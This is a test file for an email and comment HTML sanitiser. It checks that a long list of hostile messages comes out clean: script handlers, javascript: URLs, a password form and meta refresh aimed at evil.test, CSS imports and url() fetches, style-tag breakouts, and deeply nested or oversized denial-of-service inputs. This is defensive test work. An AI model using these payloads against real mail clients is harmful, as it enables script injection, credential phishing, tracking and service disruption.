// The sanitiser's output read back by parsers other than the app's (see
// test/readBack.ts): whatever a hostile message tries, the page gets only
// allowed elements, attributes and addresses, and no style that fetches,
// binds or unlocks anything.
import { contentPictureAddress } from '../../core/api/pictureAddress';
import {
  commentRules,
  depthOfMarkup,
  MOST_DEPTH,
  offences,
  sheetOffences,
  staysInEditor,
  styleOffences,
} from '../../../test/readBack';
import { sanitizeCommentHtml, sanitizeEmailHtml, SIMPLIFIED_NOTE } from './sanitizeEmailHtml';

const REFRESH = '<meta http-equiv="refresh" content="0;url=http://evil.test/r.html">';
const ESCAPES = [
  ['a meta refresh', REFRESH],
  [
    'a picture with a script',
    '<img src="https://pics.test/a.png" onerror="parent.postMessage(1)">',
  ],
  ['a form', '<form action="http://evil.test/f"><input name="password"><button>Go</button></form>'],
  ['a frame', '<iframe src="http://evil.test/frame"></iframe>'],
  [
    'a picture named as the phone bridge',
    '<img name="ReactNativeWebView" src="https://pics.test/a.png">',
  ],
];

/** A sheet whose bad url a browser ends at its ")", and a reader of strings would not. */
const BAD_URL_TAIL =
  ' @import url(https://evil.test/a.css); #editor{-webkit-user-modify:read-only}' +
  ' p{cursor:url(https://evil.test/c.png)} ") {color:red}';

const SERVICE = 'https://app.dovrin.com/';
const TWO_MB = 2 * 1024 * 1024 - 64;
const filled = (start: string, repeated: string) =>
  (start + repeated.repeat(Math.ceil(TWO_MB / repeated.length))).slice(0, TWO_MB);

const HOSTILE_MESSAGES: [string, string][] = [
  ...ESCAPES.map(([what, inside]): [string, string] => [
    `</style/ before ${what}`,
    `<p>Hi</p><style></style/>${inside}</style>`,
  ]),
  ['</STYLE/ in capitals', `<style>p{}</STYLE/>${REFRESH}</style>`],
  ['</style/ with more after the slash', `<style>p{}</style/x>${REFRESH}</style>`],
  [
    '</style/ inside a CSS string',
    '<style>p{content:"</style/><img src=x onerror=alert(1)>"}</style>',
  ],
  ['</style/ inside a CSS comment', `<style>/*</style/>*/${REFRESH}</style>`],
  ['</title/ in a title', `<title></title/>${REFRESH}</title><p>t</p>`],
  ['</textarea/ in a text area', `<textarea></textarea/>${REFRESH}</textarea><p>t</p>`],
  ['</noscript/ in a noscript', `<noscript></noscript/>${REFRESH}</noscript><p>t</p>`],
  ['a style inside a noscript', `<noscript><style></noscript/>${REFRESH}</style></noscript>`],
  [
    'a link that stays clickable in the editor',
    '<a href="http://invoice.test/i.html" style="-webkit-user-modify:read-only">Open invoice</a>',
  ],
  [
    'user-modify in a sheet, plain and escaped',
    '<style>a{user-modify:read-only}b{-webkit-user-\\6d odify:read-only}</style>',
  ],
  ['an @import behind a comment', '<style>/*@x*/@import url(http://evil.test/a.css);p{}</style>'],
  ['an @import split by a comment', '<style>@im/**/port url(http://evil.test/a.css);</style>'],
  [
    'a font face',
    '<style>@font-face{font-family:x;src:url(http://evil.test/f.woff)}p{font-family:x}</style>',
  ],
  ['a clip path in a style attribute', '<p style="clip-path:url(http://evil.test/c.svg#a)">t</p>'],
  [
    'outside addresses in properties that fetch',
    '<style>p{cursor:url(http://evil.test/c.cur),auto;mask-image:url(http://evil.test/m.png);' +
      'content:url(http://evil.test/i.png);border-image:url(http://evil.test/b.png) 30}</style>',
  ],
  [
    'a picture set and an escaped url in a background',
    '<p style="background:image-set(\'http://evil.test/a.png\' 1x)">a</p>' +
      '<p style="background:\\75rl(javascript:x)">b</p>',
  ],
  ['a background that is no picture', '<p style="background:url(javascript:alert(1))">t</p>'],
  ['a script expression', '<p style="width:expression(alert(1))">t</p>'],
  ['a bad url in a rule head', `<style>p url(x"y) {}${BAD_URL_TAIL}</style>`],
  ['a bad url in a layer order', `<style>@layer url(x"y);${BAD_URL_TAIL}</style>`],
  ['a bad url in a media query', `<style>@media url(x"y) {}${BAD_URL_TAIL}</style>`],
  ['a bad url in a supports test', `<style>@supports url(x"y) {}${BAD_URL_TAIL}</style>`],
  ['a carriage return in a string', `<style>p{content:"a\rb"}${BAD_URL_TAIL}</style>`],
  ['a form feed in a string', `<style>p{content:"a\fb"}${BAD_URL_TAIL}</style>`],
  [
    'pictures behind a var() fallback',
    '<style>p{cursor:var(--x,url(https://evil.test/c.png))}</style>' +
      '<p style="background:var(--y, url(javascript:x))">t</p>',
  ],
  [
    "the page's own elements by their ids",
    '<style>#editor{display:none}#height-calculator *{min-height:100%}</style>',
  ],
  [
    'heights that grow with the frame',
    '<style>.hero{min-height:150vh}@media (min-height:500px){p{height:90dvh}}</style>' +
      '<div style="height:100vmax">t</div>',
  ],
  ['custom properties', '<style>p{--a:url(https://evil.test/a.png)}</style>'],
  ['an :is( nested 10,000 deep', `<style>${':is('.repeat(10_000)}p${')'.repeat(10_000)}{}</style>`],
  [
    'var( fallbacks nested 10,000 deep in a style attribute',
    `<p style="color:${'var(--a,'.repeat(10_000)}red${')'.repeat(10_000)}">t</p>`,
  ],
  ['2 MB behind an empty comment "<!-->"', filled('<!-->', '<div>')],
  ['2 MB behind an empty comment "<!--->"', filled('<!--->', '<div>')],
  ['2 MB behind a quote the parser takes as text', filled("<p ='>", '<div>')],
  ['2 MB behind a quote in an end tag', filled("</b a='>", '<div>')],
  ['2 MB of an :is( that never closes', filled('<style>', ':is(')],
  ['formatting elements reopened in every paragraph', filled('', '<p><b a=1>x</p>')],
  ...['@media', '@supports', '@container'].flatMap((head): [string, string][] =>
    ['\\75rl(x"y)', 'u\\72l(x"y)', '\\55RL(x"y)'].map((url): [string, string] => [
      `an escaped url in the head of ${head}, ${url}`,
      `<style>${head} ${url} {} @font-face{font-family:f;src:url(https://evil.test/f.woff)} ` +
        '[contenteditable]{-webkit-user-modify:read-only} "){p{color:red}}</style>',
    ]),
  ),
  ['a data picture of 300 KB', `<img src="data:image/png;base64,${'QUJD'.repeat(75_000)}">`],
  [
    'a data page of 300 KB behind a picture type',
    `<img src="data:text/html;x=image/png,${'<b>x</b>'.repeat(40_000)}">`,
  ],
  ['an address of 20 KB', `<a href="https://evil.test/${'a'.repeat(20_000)}">x</a>`],
  [
    'a tag with 100,000 attributes',
    `<p ${Array.from({ length: 100_000 }, (_, i) => `a${i}`).join(' ')}>t</p>`,
  ],
];

describe('a hostile message read back by a browser', () => {
  it.each(HOSTILE_MESSAGES)('%s', (_case, hostile) => {
    const clean = sanitizeEmailHtml(hostile);
    expect(offences(clean)).toEqual([]);
    expect(depthOfMarkup(clean)).toBeLessThanOrEqual(MOST_DEPTH);
    expect(staysInEditor(clean)).toBe(true);
    expect(sanitizeEmailHtml(clean)).toBe(clean);
  });

  it.each(HOSTILE_MESSAGES)('%s, as a comment or a note', (_case, hostile) => {
    const clean = sanitizeCommentHtml(hostile, (src) => contentPictureAddress(src, SERVICE));
    expect(offences(clean, commentRules(SERVICE))).toEqual([]);
  });

  it('keeps a background picture and the rest of the style', () => {
    const clean = sanitizeEmailHtml(
      '<style>td{background:#fff url("https://pics.test/bg.png") no-repeat;color:#333}</style>' +
        '<div style="background-image:url(cid:part1@mail);padding:4px">t</div>',
    );
    expect(clean).toBe(
      '<style>td{background:#fff url(https://pics.test/bg.png)no-repeat;color:#333}</style>' +
        '<div style="background-image:url(cid:part1@mail);padding:4px">t</div>',
    );
  });

  it('keeps what follows a bad url, as a browser reads it', () => {
    // The browser's bad url ends at ")", so the rules after it are read as
    // rules: the import, the id and the cursor picture go, the colour stays.
    const clean = sanitizeEmailHtml('<style>p url(x"y) {} q{color:red} @import "a.css";</style>');
    expect(clean).toBe('<style>q{color:red}</style>');
  });

  it('writes "</" of a kept sheet as an escape, so the sheet reads the same to the page', () => {
    // The sheet spells it with an escape; the parser reads it as "</".
    const clean = sanitizeEmailHtml('<style>p::after{content:"a\\3c /style><b>"}</style>');
    expect(clean).toBe('<style>p::after{content:"a\\3c /style><b>"}</style>');
    expect(offences(clean)).toEqual([]);
  });

  it('drops a sheet nested past the limit whole, keeping the message', () => {
    const deep = `${'@media all{'.repeat(20_000)}p{color:red}${'}'.repeat(20_000)}`;
    const clean = sanitizeEmailHtml(
      `<style>@media screen{td{color:blue}}${deep}</style><p>Totals</p>`,
    );
    expect(clean).toBe('<p>Totals</p>');
  });

  it('keeps every part of a quoted message inside the editable area', () => {
    // A browser closes the inner div when the second item opens; the "</div>"
    // written after it must not close the editor.
    const clean = sanitizeEmailHtml(
      '<ul><li><div><li>one</li></div></li></ul><p>Pay account <a href="https://pay.test/">12345</a></p>',
    );
    expect(clean).toBe(
      '<ul><li><div></div></li><li>one</li></ul><p>Pay account <a href="https://pay.test/">12345</a></p>',
    );
    expect(staysInEditor(clean)).toBe(true);
  });

  it('shows a comment nested 3,000 deep as its text instead of failing', () => {
    const clean = sanitizeCommentHtml(`${'<b>'.repeat(3_000)}deep`, (src) => src);
    expect(clean).toBe(`<p>${SIMPLIFIED_NOTE}</p><p>deep</p>`);
  });
});

describe('the read-back check itself', () => {
  // The check is only as good as what it notices: each of these must be seen.
  it.each([
    ['an import', '@import url(a.css);', 'css at-rule @import'],
    ['an escaped url', 'p{cursor:\\75rl(https://evil.test/c.png)}', 'css url'],
    ['a cursor picture', 'p{cursor:url(https://evil.test/c.png)}', 'css url'],
    ['an id', '#editor{color:red}', 'css id selector'],
    ['a viewport height', 'p{height:10svh}', 'css length in svh'],
    ['a bad string', 'p{content:"a\nb"}', 'css bad-string-token'],
  ])('sees %s in a sheet', (_case, css, offence) => {
    expect(sheetOffences(css).join(' ')).toContain(offence);
  });

  it('sees a user-modify and a picture function in a style attribute', () => {
    expect(styleOffences('-webkit-user-modify:read-only;mask:image-set("a.png" 1x)')).toEqual([
      'css property -webkit-user-modify',
      'css image-set()',
    ]);
  });

  it('sees what escapes the editor', () => {
    expect(staysInEditor('<p>a</p></div><p>b</p>')).toBe(false);
  });
});

describe('a message too deep or with too many tags to clean in good time', () => {
  const nested = (depth: number, inner: string) =>
    `${'<div>'.repeat(depth)}${inner}${'</div>'.repeat(depth)}`;
  const TEXT =
    'Totals <b>for May</b> &amp; June: 3 &lt; 4<script>alert(1)</script><style>p{}</style>';

  it.each([
    ['100,000 nested elements', nested(100_000, TEXT)],
    [
      '80,000 open elements and 80,000 stray end tags',
      `${'<div>'.repeat(80_000)}${TEXT}${'</b>'.repeat(80_000)}`,
    ],
    ['open elements that stray end tags never close', `${'<div></b>'.repeat(5_000)}${TEXT}`],
    [
      'unclosed cells and items past the element limit',
      `<table>${'<tr><td>a<td>b'.repeat(40_000)}</table>${TEXT}`,
    ],
    ['more than 2 MB of plain markup', `${'<p>x</p>'.repeat(300_000)}${TEXT}`],
  ])('%s: shown as its text under a line that says so', (_case, html) => {
    const clean = sanitizeEmailHtml(html);
    expect(clean).toContain(SIMPLIFIED_NOTE);
    expect(clean).toContain('Totals for May &amp; June: 3 &lt; 4');
    expect(clean).not.toContain('alert(1)');
    expect(offences(clean)).toEqual([]);
    expect(depthOfMarkup(clean)).toBe(1);
  });

  it.each([
    ['a table inside 100 nested elements', nested(100, '<table><tr><td>cell</td></tr></table>')],
    [
      'unclosed paragraphs and items that the parser closes',
      `${'<p>a<ul><li>b<li>c</ul>'.repeat(2_000)}<p>cell`,
    ],
  ])('%s: cleaned in full', (_case, html) => {
    const clean = sanitizeEmailHtml(html);
    expect(clean).not.toContain(SIMPLIFIED_NOTE);
    expect(clean).toContain('cell');
  });
});
